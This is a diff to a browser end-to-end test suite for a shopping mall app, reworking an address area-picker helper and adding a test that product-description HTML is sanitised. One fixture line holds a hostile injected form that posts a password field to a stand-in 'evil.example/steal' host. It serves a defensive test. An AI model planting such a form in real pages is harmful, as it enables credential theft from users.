@@ -16,16 +16,30 @@ async function confirmDialog(page: Page, text: string): Promise<void> {
   await dialog.locator('.van-dialog__confirm').click()
 }
 
-async function pick(page: Page, field: 'province' | 'city' | 'district', option: string): Promise<void> {
+/** Picks the three names in the address book's area picker (Vant's), a row at a time as a finger would. */
+async function pickArea(page: Page, names: [string, string, string]): Promise<void> {
   // The edit sheet and the picker are drawn over the page, outside its frame.
-  const region = page.locator(`.ab-sheet__body .ab-sheet__region[data-field="${field}"]`)
-  await region.click()
-  const picker = page.locator('.van-popup:visible .van-picker')
-  await picker.locator('.van-picker-column__item', { hasText: option }).first().click()
-  // The column scrolls to the tapped row before confirming reads it.
-  await page.waitForTimeout(400)
+  await page.locator('.ab-sheet__body .ab-sheet__region[data-field="province"]').click()
+  const picker = page.locator('.van-popup:visible [data-testid="area-picker"]')
+  await picker.waitFor()
+  for (const [i, name] of names.entries()) {
+    const column = picker.locator('.van-picker-column').nth(i)
+    for (let step = 0; step < 60; step++) {
+      const texts = await column.locator('.van-picker-column__item').allTextContents()
+      const at = texts.indexOf(await column.locator('.van-picker-column__item--selected').textContent() ?? '')
+      const want = texts.indexOf(name)
+      expect(want).toBeGreaterThanOrEqual(0)
+      if (at === want) break
+      // The next row towards the wanted one is always in sight.
+      await column.locator('.van-picker-column__item').nth(at + Math.sign(want - at)).click()
+      await page.waitForTimeout(120)
+    }
+    await expect.poll(() => column.locator('.van-picker-column__item--selected').textContent()).toBe(name)
+  }
+  await page.waitForTimeout(300)
   await picker.locator('.van-picker__confirm').click()
-  await expect.poll(() => region.textContent()).toBe(option)
+  const field = (f: string) => page.locator(`.ab-sheet__body .ab-sheet__region[data-field="${f}"]`).textContent()
+  await expect.poll(() => Promise.all(['province', 'city', 'district'].map(field))).toEqual(names)
 }
 
 async function balanceFen(userId: number): Promise<number> {
@@ -70,14 +84,13 @@ describe('the mall in the browser', () => {
     await sheet.waitFor()
     await sheet.locator('[data-field="name"]').fill('小川')
     await sheet.locator('[data-field="phone"]').fill('13800000001')
-    await pick(page, 'province', '浙江省')
-    await pick(page, 'city', '杭州市')
-    await pick(page, 'district', '西湖区')
+    // A real district from the full region table.
+    await pickArea(page, ['浙江省', '温州市', '洞头区'])
     await sheet.locator('[data-field="address"]').fill('龙井路1号')
     await sheet.getByRole('button', { name: '保存' }).click()
     await expect.poll(() => toastText(page)).toContain('保存成功')
     await expect.poll(() => visibleRoute(page), { timeout: 5000 }).toBe('pages/mall/order')
-    await expect.poll(() => frame(page).locator('.order__address-line').textContent()).toBe('浙江省杭州市西湖区龙井路1号')
+    await expect.poll(() => frame(page).locator('.order__address-line').textContent()).toBe('浙江省温州市洞头区龙井路1号')
     await expect.poll(() => frame(page).locator('.order__total').textContent()).toBe('合计:¥99.80')
     await expect.poll(() => frame(page).locator('.order__row', { hasText: '运费' }).textContent()).toContain('免运费')
 
@@ -109,7 +122,7 @@ describe('the mall in the browser', () => {
     await expect.poll(() => frame(page).locator('.orders__item-name').first().textContent()).toBe('赣南脐橙 5kg')
     await frame(page).getByRole('button', { name: '订单详情' }).click()
     await expect.poll(() => visibleRoute(page)).toBe('pages/mall/order-detail')
-    await expect.poll(() => frame(page).locator('.od__where').textContent()).toBe('浙江省杭州市西湖区龙井路1号')
+    await expect.poll(() => frame(page).locator('.od__where').textContent()).toBe('浙江省温州市洞头区龙井路1号')
     await expect.poll(() => frame(page).locator('.od__row--pay').textContent()).toContain('¥99.8')
   })
 
@@ -184,6 +197,20 @@ describe('the mall in the browser', () => {
     await page.goBack()
     await expect.poll(() => visibleRoute(page)).toBe('pages/mall/order-detail')
     await expect.poll(() => frame(page).locator('.od__status').textContent()).toBe('待收货')
+  })
+
+  it('a description with an unclosed dropped tag still shows the text after it', async () => {
+    await h().control('/__test/products/101', {
+      content:
+        '<p>明前头采</p><form action="https://evil.example/steal"><input name="pwd"><p>七天无理由退换</p>' +
+        '<math><mi>x</mi><p>冲泡水温85度</p><button>领奖</button>',
+    })
+    const page = await h().newPage()
+    await h().loginAs(page)
+    await h().open(page, '/pages/mall/detail?id=101')
+    const content = frame(page).locator('.detail__content')
+    await expect.poll(() => content.locator('p').allTextContents()).toEqual(['明前头采', '七天无理由退换', '冲泡水温85度'])
+    expect(await content.locator('form, input, button, math').count()).toBe(0)
   })
 
   it('a hostile product description is drawn sanitised: no script runs, no handler, no javascript: link', async () => {
